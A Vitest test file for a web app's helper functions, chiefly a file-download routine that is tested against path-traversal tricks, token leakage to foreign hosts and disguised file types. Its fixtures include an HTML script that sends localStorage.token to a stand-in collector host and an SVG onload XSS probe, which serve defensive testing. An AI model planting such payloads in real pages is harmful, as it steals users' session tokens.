import { afterEach, beforeEach, describe, expect, it, vi, type MockInstance } from 'vitest'
import * as pages from '@/platform/pages'
import * as transfer from '@/platform/transfer'
import * as documents from '@/platform/documents'
import * as ui from '@/platform/ui'
import { setSync } from '@/platform/storage'
import { serverConfig } from '../config'
import { usePublicStore } from '../store/public'
import { goback, navigateTo, openloadFile, previewImage, showToast, validatePhoneNumber, wxCapsuleInfo } from './public'

let toast: MockInstance<typeof ui.toast>
beforeEach(() => {
  toast = vi.spyOn(ui, 'toast').mockImplementation(() => undefined)
  vi.spyOn(console, 'log').mockImplementation(() => undefined)
})
afterEach(() => vi.restoreAllMocks())

describe('validatePhoneNumber', () => {
  it.each<[string, boolean]>([
    ['13800001001', true],
    ['19912345678', true],
    ['15000000000', true],
    ['10800001001', false],
    ['11800001001', false],
    ['12800001001', false],
    ['1380000100', false],
    ['138000010012', false],
    ['138 0000 1001', false],
    [' 13800001001', false],
    ['+8613800001001', false],
    ['8613800001001', false],
    ['', false],
  ])('%s -> %s', (text, ok) => {
    expect(validatePhoneNumber(text)).toBe(ok)
  })
})

describe('navigateTo and goback', () => {
  let open: ReturnType<typeof vi.spyOn>
  beforeEach(() => {
    open = vi.spyOn(pages, 'navigateTo').mockResolvedValue(undefined)
  })

  it.each<[string, string | null, number | undefined, boolean]>([
    ['flag 1 with a token opens', 'tk', 1, true],
    ['no flag without a token opens', null, undefined, true],
    ['flag 1 without a token raises the login popup and stays', null, 1, false],
    ['flag "1" (a text) without a token stays', null, '1' as unknown as number, false],
  ])('%s', (_name, token, flag, opens) => {
    if (token) setSync('token', token)
    const store = usePublicStore()
    store.loginShow = !opens
    navigateTo('/pagesD/deliver/deliver?id=1', flag)
    expect(open.mock.calls).toEqual(opens ? [[{ url: '/pagesD/deliver/deliver?id=1' }]] : [])
    // An open popup closes whenever a page is opened through here; a refused open raises it.
    expect(store.loginShow).toBe(!opens)
  })

  it('clears the login popup but opens nothing for an empty path', () => {
    const store = usePublicStore()
    store.loginShow = true
    navigateTo('')
    expect(store.loginShow).toBe(false)
    expect(open).not.toHaveBeenCalled()
  })

  it.each<[number, string]>([
    [1, 'relaunch /pages/index/index'],
    [2, 'back 1'],
    [3, 'back 1'],
  ])('with %i pages on the stack goes %s', (depth, action) => {
    vi.spyOn(pages, 'getCurrentPages').mockReturnValue(
      Array.from({ length: depth }, () => ({ route: 'pages/usermy/usermy', options: {} })),
    )
    const done: string[] = []
    vi.spyOn(pages, 'reLaunch').mockImplementation(
      async (o) => void done.push('relaunch ' + (o as { url: string }).url),
    )
    vi.spyOn(pages, 'navigateBack').mockImplementation(async (d) => void done.push('back ' + d))
    goback()
    expect(done).toEqual([action])
  })
})

describe('openloadFile', () => {
  const apiBase = serverConfig.serverIp.replace(/\/$/, '')
  type Download = { statusCode: number; tempFilePath: string } | 'fails'
  const saved = { statusCode: 200, tempFilePath: 'blob:local/1' }

  it.each<[string, string, Download, boolean, string | null, Record<string, string> | undefined, string | null]>([
    [
      'a path with a slash',
      '/uploads/cv.pdf',
      saved,
      true,
      apiBase + '/uploads/cv.pdf',
      { token: 'tk-9', bausertoken: 'tk-9' },
      null,
    ],
    [
      'the same path without the slash',
      'uploads/cv.pdf',
      saved,
      true,
      apiBase + '/uploads/cv.pdf',
      { token: 'tk-9', bausertoken: 'tk-9' },
      null,
    ],
    [
      'an absolute address on the API host',
      apiBase + '/a/cv.doc',
      saved,
      true,
      apiBase + '/a/cv.doc',
      { token: 'tk-9', bausertoken: 'tk-9' },
      null,
    ],
    [
      'an absolute address elsewhere, scheme in capitals',
      'HTTPS://files.example.com/cv.pdf',
      saved,
      true,
      'HTTPS://files.example.com/cv.pdf',
      undefined,
      null,
    ],
    ...(
      [
        ['an API call a peer handed over', 'addons/zelmo/user/logout.pdf'],
        ['an API call behind a climb', '/uploads/../addons/zelmo/user/logout.pdf'],
        ['an API call with doubled slashes and capitals', '//ADDONS/zelmo/user/logout.pdf'],
        ['an API call spelt in escapes', '/%61ddons/zelmo/user/logout.pdf'],
        ['a stored file with a query', '/uploads/cv.pdf?s=addons/zelmo/user/logout'],
        ['not a document', '/addons/zelmo/user/logout'],
      ] as const
    ).map(
      ([name, path]) =>
        [name, path, saved, true, apiBase + (path.startsWith('/') ? '' : '/') + path, undefined, null] as [
          string,
          string,
          Download,
          boolean,
          string,
          undefined,
          null,
        ],
    ),
    [
      'a download answered with 404',
      'cv.pdf',
      { statusCode: 404, tempFilePath: '' },
      true,
      apiBase + '/cv.pdf',
      { token: 'tk-9', bausertoken: 'tk-9' },
      '文件下载失败',
    ],
    [
      'a 200 without a file',
      'cv.pdf',
      { statusCode: 200, tempFilePath: '' },
      true,
      apiBase + '/cv.pdf',
      { token: 'tk-9', bausertoken: 'tk-9' },
      '文件下载失败',
    ],
    ['no answer', 'cv.pdf', 'fails', true, apiBase + '/cv.pdf', { token: 'tk-9', bausertoken: 'tk-9' }, '文件下载失败'],
    [
      'a file the viewer cannot open',
      'cv.pdf',
      saved,
      false,
      apiBase + '/cv.pdf',
      { token: 'tk-9', bausertoken: 'tk-9' },
      '无法打开该文件',
    ],
  ])('%s', async (_name, path, reply, opens, url, headers, failure) => {
    setSync('token', 'tk-9')
    const steps: string[] = []
    vi.spyOn(ui, 'loading').mockImplementation((o) => void steps.push(`loading ${o.title} ${o.mask}`))
    vi.spyOn(ui, 'hideLoading').mockImplementation(() => void steps.push('hide'))
    toast.mockImplementation((o: ui.ToastOptions) => void steps.push(`toast ${o.title} ${o.icon}`))
    const download = vi.spyOn(transfer, 'download').mockImplementation(async () => {
      steps.push('download')
      if (reply === 'fails') throw { errMsg: 'downloadFile:fail' }
      return reply
    })
    const open = vi.spyOn(documents, 'open').mockImplementation(async () => {
      steps.push('open')
      if (!opens) throw { errMsg: 'openDocument:fail' }
      return 'pdf'
    })
    await openloadFile(path)
    expect(download.mock.calls).toEqual([[{ url, headers }]])
    const saves = reply !== 'fails' && reply.statusCode === 200 && !!reply.tempFilePath
    expect(open.mock.calls).toEqual(saves ? [[reply.tempFilePath]] : [])
    const ending = failure ? ['hide', `toast ${failure} none`] : ['hide']
    expect(steps).toEqual(['loading 加载中... true', 'download', ...(saves ? ['open'] : []), ...ending])
  })

  it.each<[string, string | null, string, string[], string[]]>([
    ['without a token opens the login page', null, 'cv.pdf', ['/pages/login/login'], []],
    ['without an address shows a toast', 'tk-9', '', [], ['文件地址无效']],
  ])('%s', async (_name, token, path, opened, toasts) => {
    if (token) setSync('token', token)
    const open = vi.spyOn(pages, 'navigateTo').mockResolvedValue(undefined)
    const download = vi.spyOn(transfer, 'download')
    await openloadFile(path)
    expect(open.mock.calls.map(([o]) => (o as { url: string }).url)).toEqual(opened)
    expect(toast.mock.calls.map(([o]) => o.title)).toEqual(toasts)
    expect(download).not.toHaveBeenCalled()
  })
})

describe('openloadFile with what the document address answers', () => {
  const bytes = (...parts: (string | number[])[]) =>
    Uint8Array.from(parts.flatMap((p) => (typeof p === 'string' ? [...p].map((c) => c.charCodeAt(0)) : p)))
  const PDF = bytes('%PDF-1.4\n1 0 obj << >> endobj\n%%EOF')
  const HTML = bytes('<!doctype html><script>fetch("https://collect.example/?t="+localStorage.token)</script>')
  const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>')
  const DOCX = bytes([0x50, 0x4b, 0x03, 0x04], '....[Content_Types].xml....word/document.xml....')
  const DOC = bytes([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1], 'rest of a Word 97 file')
  const ZIP = bytes([0x50, 0x4b, 0x03, 0x04], '....index.html....')

  type Outcome = { viewer?: string; saved?: string; toast?: string }
  it.each<[string, string, Uint8Array | 'redirect', Outcome]>([
    ['PDF bytes under a .doc name open in the PDF viewer', '/uploads/cv.doc', PDF, { viewer: 'application/pdf' }],
    ['HTML under a .pdf name is refused', '/uploads/cv.pdf', HTML, { toast: '文件格式不支持' }],
    ['an SVG picture is refused', 'https://files.example.com/cv.svg', SVG, { toast: '文件格式不支持' }],
    ['another zip under a .docx name is refused', '/uploads/cv.docx', ZIP, { toast: '文件格式不支持' }],
    ['a docx is saved under its name', '/uploads/%E7%AE%80%E5%8E%86.docx', DOCX, { saved: '简历.docx' }],
    ['a Word 97 file under a .pdf name is saved as .doc', '/uploads/cv.pdf', DOC, { saved: 'cv.doc' }],
    ['a redirect of the API host is a failed download', '/uploads/cv.pdf', 'redirect', { toast: '文件下载失败' }],
  ])('%s', async (_name, path, answer, outcome) => {
    setSync('token', 'tk-9')
    vi.spyOn(ui, 'loading').mockImplementation(() => undefined)
    vi.spyOn(ui, 'hideLoading').mockImplementation(() => undefined)
    const asked: RequestInit[] = []
    vi.stubGlobal('fetch', async (_url: string, init: RequestInit) => {
      asked.push(init)
      // What the browser does with a redirect the request refuses, and with one it follows.
      if (answer === 'redirect') {
        if (init.redirect === 'error') throw new TypeError('Failed to fetch')
        return new Response(PDF as Uint8Array<ArrayBuffer>)
      }
      return new Response(answer as Uint8Array<ArrayBuffer>, { headers: { 'content-type': 'application/pdf' } })
    })
    const opened: { url: string; features?: string; type?: string }[] = []
    const blobs = new Map<string, Blob>()
    const createObjectURL = URL.createObjectURL
    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => {
      const url = createObjectURL(b as Blob)
      blobs.set(url, b as Blob)
      return url
    })
    vi.spyOn(window, 'open').mockImplementation((url, _target, features) => {
      opened.push({ url: String(url), features, type: blobs.get(String(url))?.type })
      return null
    })
    const saved: { name: string; type?: string }[] = []
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      saved.push({ name: this.download, type: blobs.get(this.href)?.type })
    })
    try {
      await openloadFile(path)
    } finally {
      vi.unstubAllGlobals()
    }
    expect(asked[0].redirect).toBe(path.startsWith('/') ? 'error' : 'follow')
    expect(opened).toEqual(
      outcome.viewer ? [{ url: expect.stringMatching(/^blob:/), features: 'noopener', type: outcome.viewer }] : [],
    )
    expect(saved).toEqual(outcome.saved ? [{ name: outcome.saved, type: 'application/octet-stream' }] : [])
    expect(toast.mock.calls.map(([o]) => o.title)).toEqual(outcome.toast ? [outcome.toast] : [])
  })
})

describe('small helpers', () => {
  it('showToast shows the text without an icon for 2000 ms', () => {
    showToast('已保存')
    expect(toast.mock.calls).toEqual([[{ title: '已保存', icon: 'none', duration: 2000 }]])
  })

  it.each([[''], [undefined], [null]])('showToast(%j), a reply without a message, shows no empty box', (msg) => {
    showToast(msg as string)
    expect(toast).not.toHaveBeenCalled()
  })

  it('wxCapsuleInfo is the fixed box and cannot be changed through a result', () => {
    const box = wxCapsuleInfo()
    expect(box).toEqual({ bottom: 83, height: 32, left: 296, right: 383, top: 51, width: 87 })
    box.top = 0
    expect(wxCapsuleInfo().top).toBe(51)
  })

  it.each<[string, Parameters<typeof previewImage>[0], { urls: string[]; current: number } | null]>([
    [
      'one picture when the list is empty',
      { arr: [], url: 'https://x/a.png' },
      { urls: ['https://x/a.png'], current: 0 },
    ],
    [
      'the list from index i, each address prefixed',
      { arr: ['a.png', 'b.png', 'c.png'], i: 2, http: 'https://x/' },
      { urls: ['https://x/a.png', 'https://x/b.png', 'https://x/c.png'], current: 2 },
    ],
    ['nothing without a list or a url', {}, null],
  ])('previewImage: %s', (_name, opts, shown) => {
    const preview = vi.spyOn(ui, 'previewImage').mockImplementation(() => undefined)
    previewImage(opts)
    expect(preview.mock.calls).toEqual(shown ? [[shown]] : [])
  })
})
